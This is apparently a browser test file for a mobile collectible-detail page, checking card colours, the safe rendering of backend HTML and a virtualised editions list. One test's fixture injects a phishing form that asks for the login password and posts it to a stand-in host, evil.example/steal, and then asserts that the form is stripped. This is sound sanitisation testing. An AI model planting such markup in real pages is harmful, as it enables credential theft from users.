/**
 * The collectible detail as a member sees it in Chromium at 375 × 812: its
 * sections read as cards on the page colour, backend HTML draws no form, and
 * the editions pop-up of a collection of 10,000 editions stays smooth while
 * drawing only the rows in view.
 */
import { describe, expect, it } from 'vitest'
import { HARNESS_DIR, waitForRoute } from './support'
import { app, page, road, SCREEN, SCREENS } from './road'

const DETAIL = 'pages/goods/goodsDetail/goodsDetail'
const PHONE = SCREEN


describe('the collectible detail', () => {
  road({ viewport: PHONE })

  async function openDetail(colId: number) {
    await page.goto(`${app.url}#/${DETAIL}?colId=${colId}`)
    const frame = await waitForRoute(page, DETAIL)
    await frame.locator('.goods-base-info__card').first().waitFor()
    return frame
  }

  it('sections read as cards on the page colour, and the bottom bar stands apart', async () => {
    const frame = await openDetail(101)
    await frame.locator('.goods-detail-swiper__picture').evaluate((img: HTMLImageElement) => img.decode())
    await page.screenshot({ path: `${SCREENS}/goods-detail.png` })
    const colours = await frame.evaluate((root) => {
      const bg = (el: Element | null) => (el ? getComputedStyle(el).backgroundColor : 'missing')
      const cards = ['.goods-base-info__card', '.goods-detail-artist', '.goods-detail__card']
      return {
        frame: bg(root.querySelector('.goods-detail-container')),
        cards: cards.flatMap((sel) => [...root.querySelectorAll(sel)].map(bg)),
        bar: bg(root.querySelector('.vq-fixed-bottom__bar')),
        buttonsEnd: root.querySelector('.goods-detail-bottom__actions')!.getBoundingClientRect().right,
      }
    })
    expect(colours.frame).toBe('rgb(8, 9, 44)')
    // Two info cards, the creator card and the three text cards.
    expect(colours.cards).toEqual(Array(6).fill('rgb(29, 32, 62)'))
    expect(colours.bar).toBe('rgb(29, 32, 62)')
    // The buy button keeps to the bar's right edge, inside its 30 rpx margin.
    expect(colours.buttonsEnd).toBeCloseTo(PHONE.width - (30 * PHONE.width) / 750, 0)
  })

  it('draws no form from backend HTML, however it is dressed', async () => {
    await app.control.nextAnswer({
      path: '/collection/collection/queryById',
      envelope: {
        code: 200,
        msg: '',
        data: {
          colId: 101,
          colName: '敦煌飞天·霓裳',
          onlyDisplay: 2,
          details:
            '<p>简介</p><form action="https://evil.example/steal" method="post"><p>请重新输入登录密码</p>' +
            '<input type="password" name="p"><textarea name="t"></textarea><select name="s"><option>1</option></select>' +
            '<button type="submit" formaction="https://evil.example/steal">验证</button></form>',
          rightsExplain: '<input type="text" value="权益">',
          goodsVO: { goodsId: 1010021, colId: 101, itemSn: 21, salePrice: 99, marketType: 1, listedStatus: 2, frozenState: 1 },
        },
      },
    })
    const frame = await openDetail(101)
    const intro = frame.locator('.goods-detail-intro .vq-rich-text')
    await expect.poll(() => intro.textContent()).toContain('简介')
    expect(await frame.locator('.vq-rich-text :is(form, input, button, textarea, select)').count()).toBe(0)
    expect(await frame.locator('.vq-rich-text [action], .vq-rich-text [formaction]').count()).toBe(0)
  })
})

describe('the editions pop-up of a collection of 10,000 editions', () => {
  road({ start: { distDir: HARNESS_DIR }, viewport: PHONE, fresh: null })

  // How fast it scrolls is the bench's to measure: a road asserts no time.
  it('opens and scrolls far down, drawing a few dozen rows of thousands loaded', async () => {
    await page.goto(`${app.url}?c=editions`)
    await page.waitForFunction(() => window.__harness?.ready === true)
    await page.waitForLoadState('networkidle')
    // From the tap that opens the pop-up to the end of the scroll, each frame counts the rows in the page.
    const result = await page.evaluate(async (scrollMs) => {
      let frames = 0
      let drawnMost = 0
      let running = true
      const rowsDrawn = () => document.querySelectorAll('.goods-base-info__edition').length
      const tick = () => {
        frames++
        drawnMost = Math.max(drawnMost, rowsDrawn())
        if (running) requestAnimationFrame(tick)
      }
      requestAnimationFrame(tick)
      ;(document.querySelector('.goods-base-info__all') as HTMLElement).click()
      const frame = () => new Promise((resolve) => requestAnimationFrame(resolve))
      while (rowsDrawn() === 0) await frame()
      const scroller = document.querySelector('.goods-list-popup__scroll') as HTMLElement
      const start = performance.now()
      // A member flicking down as fast as the list can follow.
      while (performance.now() - start < scrollMs) {
        scroller.scrollTop += 400
        await frame()
      }
      running = false
      const numbers = [...document.querySelectorAll('.goods-base-info__sn')].map((el) => Number(/#(\d+)/.exec(el.textContent ?? '')?.[1]))
      return { frames, drawnMost, lastShown: Math.max(...numbers) }
    }, 4000)
    expect(result.frames).toBeGreaterThan(100)
    expect(result.drawnMost).toBeLessThanOrEqual(40)
    // Far down the list, with only the rows around the view drawn.
    expect(result.lastShown).toBeGreaterThan(1000)
    await page.screenshot({ path: `${SCREENS}/goods-editions-popup.png` })
  })

  it('closed while scrolled far down, it opens again at its first edition, also when opened within the closing', async () => {
    // Continues from the scroll above: the pop-up is open far down the list.
    const reopen = async (wait: number) =>
      page.evaluate(async (waitMs) => {
        const frame = () => new Promise((resolve) => requestAnimationFrame(resolve))
        const scroller = document.querySelector('.goods-list-popup__scroll') as HTMLElement
        // Down past the first pages, as the next ones come in.
        for (let i = 0; i < 300 && scroller.scrollTop < 3000; i++) {
          scroller.scrollTop += 400
          await frame()
        }
        const before = scroller.scrollTop
        ;(document.querySelector('.van-popup__close-icon') as HTMLElement).click()
        await new Promise((resolve) => setTimeout(resolve, waitMs))
        ;(document.querySelector('.goods-base-info__all') as HTMLElement).click()
        const first = () => [...document.querySelectorAll('.goods-base-info__sn')].map((el) => el.textContent ?? '')
        while (!first().some((sn) => sn.includes('#1/'))) await frame()
        await frame()
        const row = document.querySelector('.goods-base-info__edition')!.getBoundingClientRect()
        return { before, after: scroller.scrollTop, firstTop: row.top - scroller.getBoundingClientRect().top, sn: first()[0] }
      }, wait)
    for (const wait of [0, 800]) {
      const seen = await reopen(wait)
      expect(seen.before, `wait ${wait}`).toBeGreaterThan(1000)
      expect(seen.after, `wait ${wait}`).toBe(0)
      expect(seen.sn, `wait ${wait}`).toMatch(/^#1\//)
      expect(seen.firstTop, `wait ${wait}`).toBeLessThan(40)
    }
  })
})
